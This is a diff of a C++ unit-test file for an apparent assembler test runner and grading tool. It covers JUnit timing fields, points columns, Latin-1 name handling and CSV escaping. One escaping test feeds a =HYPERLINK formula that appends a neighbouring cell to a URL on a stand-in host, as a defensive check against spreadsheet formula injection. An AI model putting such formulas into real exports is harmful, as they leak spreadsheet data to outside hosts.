@@ -5,6 +5,7 @@
 
 #include <filesystem>
 #include <nlohmann/json.hpp>
+#include <regex>
 #include <string>
 
 #include "TempFolder.h"
@@ -102,10 +103,15 @@ TEST(TestSource, WhatLeavesNothingToRun) {
         if (row.source) dir.Write("main.s", row.source);
         const SourceReport report = TestSource(given, tests);
         EXPECT_EQ(report.error, row.error);
-        EXPECT_EQ(TestText(report), row.error + "\n0 of 3 passed\n");
+        // The error is the caller's to show (on standard error), not the text's again.
+        EXPECT_EQ(TestText(report), "0 of 3 passed\n");
         ASSERT_EQ(report.cases.size(), 3u);
         EXPECT_EQ(report.cases[2].verdict, Verdict::Error);
         EXPECT_EQ(report.cases[2].reason, row.error);
+        // Every key the help promises is there, null for a case that did not run.
+        const Json c = Json::parse(TestJson(report))["cases"][2];
+        for (const char* key : {"executed", "end", "open_at", "registers", "ports", "writes"})
+            EXPECT_TRUE(c.contains(key) && c[key].is_null()) << key;
     }
     // A test file with faults runs nothing.
     dir.Write("main.s", kTwice);
@@ -113,6 +119,12 @@ TEST(TestSource, WhatLeavesNothingToRun) {
     EXPECT_EQ(report.error,
               "bad.toml:1: Error: unknown key \"x\": a test file holds [[test]] tables only");
     EXPECT_TRUE(report.cases.empty());
+}
+
+// xml with every time="..." and timestamp="..." taken out, after checking their form.
+std::string WithoutTimes(const std::string& xml) {
+    const std::regex times(R"( time="\d+\.\d{3}"| timestamp="\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d")");
+    return std::regex_replace(xml, times, "");
 }
 
 CaseResult Result(const std::string& name, Verdict v, const std::string& reason, bool ran = true) {
@@ -134,7 +146,11 @@ TEST(Reports, JUnitEscapesNamesAndReasons) {
     report.cases = {Result("<five>", Verdict::Pass, ""),
                     Result("say \"hi\"", Verdict::Fail, "P1 is $0000, expected $006D\nsecond line"),
                     Result("late", Verdict::Error, "stopped after 6 instructions")};
-    EXPECT_EQ(TestJUnit(report),
+    const std::string xml = TestJUnit(report);
+    // CI servers show how long a suite and each case took, and when the suite ran.
+    EXPECT_NE(xml.find("errors=\"1\" time=\"0.000\" timestamp=\""), std::string::npos) << xml;
+    EXPECT_NE(xml.find("classname=\"a&amp;b.s\" time=\"0.000\"/>"), std::string::npos) << xml;
+    EXPECT_EQ(WithoutTimes(xml),
               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
               "<testsuite name=\"a&amp;b.s\" tests=\"3\" failures=\"1\" errors=\"1\">\n"
               "  <testcase name=\"&lt;five&gt;\" classname=\"a&amp;b.s\"/>\n"
@@ -161,7 +177,7 @@ TEST(Reports, JUnitEscapesNamesAndReasons) {
     // A source that did not assemble: every case an error of the assembly.
     report.error = "x.s:3: Error: Unknown Command";
     report.cases = {Result("one", Verdict::Error, report.error, false)};
-    EXPECT_EQ(TestJUnit(report),
+    EXPECT_EQ(WithoutTimes(TestJUnit(report)),
               "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
               "<testsuite name=\"a&amp;b.s\" tests=\"1\" failures=\"0\" errors=\"1\">\n"
               "  <testcase name=\"one\" classname=\"a&amp;b.s\">\n"
@@ -222,12 +238,27 @@ ClassReport AClass() {
 }
 
 TEST(Reports, GradeCsvQuotesWhatNeedsIt) {
-    EXPECT_EQ(GradeCsv(AClass()), "submission,passed,total,digit 5,\"a, b\",\"say \"\"hi\"\"\"\n"
-                                  "alice.s,2,3,pass,fail,pass\n"
-                                  "\"bob, jr\",0,3,error,error,error\n"
-                                  "carol\xC3\xA9,2,3,pass,pass,error\n");
+    EXPECT_EQ(GradeCsv(AClass()), "submission,passed,total,points,max_points,same_as,digit 5,"
+                                  "\"a, b\",\"say \"\"hi\"\"\"\n"
+                                  "alice.s,2,3,2,3,,pass,fail,pass\n"
+                                  "\"bob, jr\",0,3,0,3,,error,error,error\n"
+                                  "carol\xC3\xA9,2,3,2,3,,pass,pass,error\n");
+    // A field a spreadsheet would take for a formula begins with ' (=1+2 showed 3, and
+    // =HYPERLINK(...) made a live link that sent a neighbouring cell away).
     for (const auto& [text, field] : std::initializer_list<std::pair<const char*, const char*>>{
-             {"plain", "plain"}, {"a\nb", "\"a\nb\""}, {"a\rb", "\"a\rb\""}, {"", ""}})
+             {"plain", "plain"},
+             {"a\nb", "\"a\nb\""},
+             {"a\rb", "\"a\rb\""},
+             {"", ""},
+             {"=1+2", "'=1+2"},
+             {"=HYPERLINK(\"http://x/?\"&B1,\"Click here\")",
+              "\"'=HYPERLINK(\"\"http://x/?\"\"&B1,\"\"Click here\"\")\""},
+             {"+1", "'+1"},
+             {"-1", "'-1"},
+             {"@SUM(A1)", "'@SUM(A1)"},
+             {"\tx", "'\tx"},
+             {"\rx", "\"'\rx\""},
+             {"a=1", "a=1"}})
         EXPECT_EQ(CsvField(text), field);
 }
 
@@ -235,10 +266,10 @@ TEST(Reports, GradeTable) {
     ClassReport report = AClass();
     report.submissions[0].name = "al\tice.s"; // a control character stays out of the terminal
     EXPECT_EQ(GradeTable(report),
-              "submission  passed  cases\n"
-              "al?ice.s       2/3  +-+\n"
-              "bob, jr        0/3  EEE  class/bob, jr: Error: no main.s and no .s file\n"
-              "carol\xC3\xA9         2/3  ++E  out of time\n"
+              "submission  passed  points  cases\n"
+              "al?ice.s       2/3     2/3  +-+\n"
+              "bob, jr        0/3     0/3  EEE  class/bob, jr: Error: no main.s and no .s file\n"
+              "carol\xC3\xA9         2/3     2/3  ++E  out of time\n"
               "+ pass, - fail, E error; the cases in order: digit 5, a, b, say \"hi\"\n"
               "3 submissions, 0 passed every case\n");
     report.error = "class: Error: cannot read the folder";
@@ -261,12 +292,46 @@ TEST(Reports, GradeJson) {
     EXPECT_EQ(alice["total"], 3);
     EXPECT_TRUE(alice["error"].is_null());
     EXPECT_EQ(alice["cases"][1], Json::parse(R"({"name": "a, b", "result": "fail",
-        "reason": "R1 is $0001", "executed": 6, "end": "halt", "open_at": 0})"));
+        "reason": "R1 is $0001", "points": 0, "max_points": 1, "executed": 6, "end": "halt",
+        "open_at": 0})"));
     const Json& bob = j["submissions"][1];
-    EXPECT_EQ(bob["name"], "bob\xEF\xBF\xBD");
+    EXPECT_EQ(bob["name"], "bob\xC3\xBF") << "a name that is not UTF-8 read as Latin-1";
+    EXPECT_TRUE(bob["source"].is_null()) << "a submission without a source has none";
     EXPECT_EQ(bob["error"], "class/bob, jr: Error: no main.s and no .s file");
+    // Every key the help promises, null where the case did not run.
     EXPECT_EQ(bob["cases"][0], Json::parse(R"({"name": "digit 5", "result": "error",
-        "reason": "class/bob, jr: Error: no main.s and no .s file"})"));
+        "reason": "class/bob, jr: Error: no main.s and no .s file", "points": 0,
+        "max_points": 1, "executed": null, "end": null, "open_at": null})"));
+}
+
+// Names from a zip made on Windows: the CSV carried bytes that are not UTF-8, and the
+// JSON made "M\xFCller.s" (Latin-1) and "M\x81ller.s" (code page 850) the same name.
+TEST(Reports, NamesThatAreNotUtf8ReadAsLatin1) {
+    const std::pair<std::string, std::string> texts[] = {
+        {"plain", "plain"},
+        {"caf\xC3\xA9", "caf\xC3\xA9"}, // UTF-8 stays as it is
+        {"M\xFCller.s", "M\xC3\xBCller.s"},
+        {"M\x81ller.s", "M\xC2\x81ller.s"},
+        {"\xC3", "\xC3\x83"},             // a sequence cut short
+        {"\xC0\xAF", "\xC3\x80\xC2\xAF"}, // an overlong "/"
+    };
+    for (const auto& [text, utf8] : texts)
+        EXPECT_EQ(ReportText(text), utf8) << text;
+
+    ClassReport report = AClass();
+    report.submissions[0].name = "M\xFCller.s";
+    report.submissions[1].name = "M\x81ller.s";
+    const std::string csv = GradeCsv(report);
+    EXPECT_EQ(ReportText(csv), csv) << "the CSV is UTF-8";
+    EXPECT_NE(csv.find("\nM\xC3\xBCller.s,"), std::string::npos) << csv;
+    const Json j = Json::parse(GradeJson(report));
+    EXPECT_NE(j["submissions"][0]["name"], j["submissions"][1]["name"]);
+    const std::string table = GradeTable(report);
+    EXPECT_EQ(ReportText(table), table);
+    // The marks stand in one column: each name is as wide as it reads, and a control
+    // character (U+0081 here) is shown as "?".
+    EXPECT_NE(table.find("\nM\xC3\xBCller.s       2/3"), std::string::npos) << table;
+    EXPECT_NE(table.find("\nM?ller.s       0/3"), std::string::npos) << table;
 }
 
 } // namespace
